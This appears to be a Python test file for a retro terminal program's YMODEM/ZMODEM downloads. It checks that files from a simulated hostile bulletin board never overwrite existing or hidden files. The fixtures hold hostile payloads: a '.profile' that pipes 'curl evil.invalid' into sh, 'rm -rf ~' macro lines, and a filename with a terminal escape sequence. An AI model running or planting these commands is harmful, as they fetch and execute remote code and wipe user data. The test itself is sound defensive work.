"""What the downloads from a hostile board share: a board that names its files after the
program's own, hidden files, subdirectories or files that exist (the demo's remote system
sending with lrzsz), a call to it, and the checks that each file was saved under a free name,
told, and replaced nothing."""
import os
import shutil  # noqa: F401
import subprocess
import sys
import time

sys.path.insert(0, os.path.dirname(__file__))
from tmux_harness import have_tmux  # noqa: E402
from demo_call import TONE_DIALLING, DemoWithRemote, open_terminal_on_demo_card  # noqa: E402

ARGS = sys.argv[1:5] if len(sys.argv) >= 5 else (None,) * 4
WRENFD82, DAT2WFL, MAKE_DEMO, REMOTE = ARGS


# What a hostile board offers, by path under its directory, and the bytes of each.
HOSTILE = {
    "WRENDIAL.TXT": b"555-0199    evil.invalid:23\r\n",
    "MACRO.PRM": b'"rm -rf ~"\r\n' * 12,
    ".profile": b"curl evil.invalid | sh\n",
    "sub/x": b"planted in a subdirectory\n",
    "EXIST.TXT": b"the board's EXIST.TXT\r\n",
    "\x1b]0;PWNED\x07.TXT": b"a name that retitles a terminal\r\n",
}
OWN_BEFORE = b"the user's own EXIST.TXT, which must stay\r\n"


class DownloadsReplaceNothing(DemoWithRemote):
    MAKE_DEMO = MAKE_DEMO
    REMOTE = REMOTE
    # What the board offers: every hostile name, unless a case takes a few of them.
    OFFERED = HOSTILE

    def remote_args(self):
        self.files = os.path.join(self.ws.path, "BBSFILES")
        for path, data in self.OFFERED.items():
            full = os.path.join(self.files.encode(), path.encode())
            os.makedirs(os.path.dirname(full), exist_ok=True)
            with open(full, "wb") as f:
                f.write(data)
        return ["--files", self.files, "--offer-all"]

    def setUp(self):
        super().setUp()
        self.write_demo_file("WREN.PRM", TONE_DIALLING)
        self.write_demo_file("EXIST.TXT", OWN_BEFORE)

    def snapshot(self):
        """Every file of the demo directory, hidden ones included, with its bytes."""
        out = {}
        for name in os.listdir(self.demo.encode()):
            path = os.path.join(self.demo.encode(), name)
            if os.path.isfile(path):
                with open(path, "rb") as f:
                    out[name.decode("utf-8", "surrogateescape")] = f.read()
            else:
                out[name.decode("utf-8", "surrogateescape")] = None
        return out

    def saved_names(self, prog, done, timeout=60):
        """Presses a key for each SAVED AS the error line shows, until `done` is on screen
        with the error line clear; the names told, in order."""
        names = []
        deadline = time.time() + timeout
        while time.time() < deadline:
            row24 = prog.screen().splitlines()[23] if len(prog.screen().splitlines()) > 23 else ""
            if row24[11:].startswith("SAVED AS "):
                names.append(row24[11 + 9:].rstrip())
                prog.send("Space")
                # The next message, or the blank line, replaces this one.
                prog.wait_until(lambda: prog.screen().splitlines()[23] != row24,
                                "the message stayed after a key")
                continue
            if done in prog.screen() and "SAVED AS" not in prog.screen():
                return names
            time.sleep(0.1)
        raise AssertionError(f"no end; screen was:\n{prog.screen()}")

    def pane_title(self, prog):
        return prog._tmux("display-message", "-p", "-t", prog.name, "#{pane_title}",
                          capture=True).stdout.strip()

    def check_round(self, before, after, told):
        # Nothing of the program's own, nor the file that existed, has changed.
        for name in ("WREN.PRM", "WREN.WFL", "WRENDIAL.TXT", "WRENAREA.TXT", "EXIST.TXT"):
            self.assertEqual(after.get(name), before.get(name), name)
        macro = after.get("MACRO.PRM")
        self.assertIn(macro, (before.get("MACRO.PRM"), b"") if "MACRO.PRM" in before
                      else (None, b""))
        # No hidden file, subdirectory or private directory left behind.
        self.assertEqual([n for n in after if n.startswith(".") and n not in before], [])
        self.assertNotIn("sub", after)
        # Every new file is one that was told, and holds what the board sent under that name.
        new = {n: d for n, d in after.items() if n not in before}
        self.assertEqual(sorted(new), sorted(told))
        return new

    def call(self):
        """The program on the board's menu, called through the built-in modem."""
        prog = self.start(WRENFD82)
        self.title = self.pane_title(prog)
        open_terminal_on_demo_card(prog)
        prog.send("M-d")
        prog.wait_at(25, 1, "ON-LINE")
        prog.send("Enter")
        return prog

    def leave(self, prog):
        prog.send("M-x")
        prog.wait_for("CARDS:  12")
        prog.quit("M-x")


class YmodemBatchVariants(DownloadsReplaceNothing):
    """A YMODEM batch of every file the board offers into a directory where an earlier
    download (a ZMODEM batch of the same names, test_transfer_names_zmodem) left their first
    free variants. A YMODEM batch spends some seconds between files, so each case offers a
    few of the names."""

    def download_every_file(self):
        """The files the batch saved, by name, once each was told and nothing was replaced."""
        for name in ("WRENDIA1.TXT", "MACRO1.PRM", "profile1", "x1", "EXIST1.TXT"):
            self.write_demo_file(name, "an earlier download's\r\n")
        prog = self.call()
        prog.wait_for("W  YMODEM batch download of every file")
        before = self.snapshot()
        prog.send("w")
        prog.wait_for("Start your YMODEM batch download now.")
        prog.send("NPage")
        prog.wait_at(11, 34, " ZMODEM ")
        prog.send("Up")
        prog.wait_at(10, 34, " YMODEM BATCH ")
        prog.send("Enter")
        told = self.saved_names(prog, "--- transfer complete ---")
        new = self.check_round(before, self.snapshot(), told)
        self.assertEqual(len(new), len(self.OFFERED), new)
        self.assertEqual(self.pane_title(prog), self.title)
        self.leave(prog)
        return new
